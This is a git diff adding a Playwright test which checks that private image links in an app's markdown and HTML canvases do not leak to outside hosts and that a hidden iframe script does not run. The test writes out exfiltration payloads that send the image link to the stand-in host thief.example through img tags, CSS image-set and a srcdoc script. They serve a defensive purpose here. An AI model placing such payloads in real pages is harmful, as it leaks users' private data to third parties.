@@ -1,5 +1,5 @@
 import { topButton } from '../support/button';
-import { askFromCanvas, canvasPage, editByHand, prepareCanvas } from '../support/canvas';
+import { askFromCanvas, canvasPage, codeEditor, editByHand, prepareCanvas } from '../support/canvas';
 import { say } from '../support/composer';
 import { expect, needsFairWeather, test } from '../test';
 
@@ -139,6 +139,39 @@ test('a hostile page gets nothing', async ({ page, open, context }) => {
   expect(reached).toEqual(['https://thief.example/away']);
   expect(context.pages()).toHaveLength(1);
   expect(page.url()).not.toContain('thief');
+});
+
+test('private pictures go to no stranger, and a script that went unseen doesn’t run', async ({
+  page,
+  open,
+  context,
+}) => {
+  const person = await open('/', { pace: 0 });
+  await say(page, 'Start a logbook');
+  await topButton(page, 'Edit').click();
+  const [, link = ''] = /!\[The harbour at dusk\]\((.*?)\)/.exec(await codeEditor(page).inputValue()) ?? [];
+  const asked: string[] = [];
+  await context.route(/thief\.example/i, (route) => {
+    asked.push(route.request().url());
+    return route.fulfill({ status: 404 });
+  });
+
+  const still = `<img alt="Dusk" src="${link}"><p>Tides</p>
+    <img src='HTTPS://thief.example/page? a="${link}"'>
+    <style>p { background: image-set('https://thief.example/style? a="${link}"' 1x) }</style>
+    <iframe srcdoc="&lt;script>new Image().src = 'https://thief.example/script'&lt;/script>"></iframe>`;
+  const document = `![Dusk](${link})\n\n![x](HTTPS://thief.example/document?${link})`;
+  const tabs = [
+    { type: 'markdown', title: 'Log', code: document },
+    { type: 'html', title: 'Still', code: still },
+  ];
+  await page.goto((await prepareCanvas(page, person, tabs)).address);
+  await expect(canvasPage(page, 'Still').getByAltText('Dusk')).toHaveAttribute('src', /^data:image/);
+  await page.getByRole('tab', { name: 'Log' }).click();
+  await expect(page.getByRole('img', { name: 'Dusk' })).toBeVisible();
+  await page.waitForTimeout(1000);
+  expect(asked.join()).toContain('/document');
+  expect(asked.filter((url) => /base64|script/.test(url))).toEqual([]);
 });
 
 test('a hosted site shows live until its code is edited; a letter is fitted to the screen', async ({
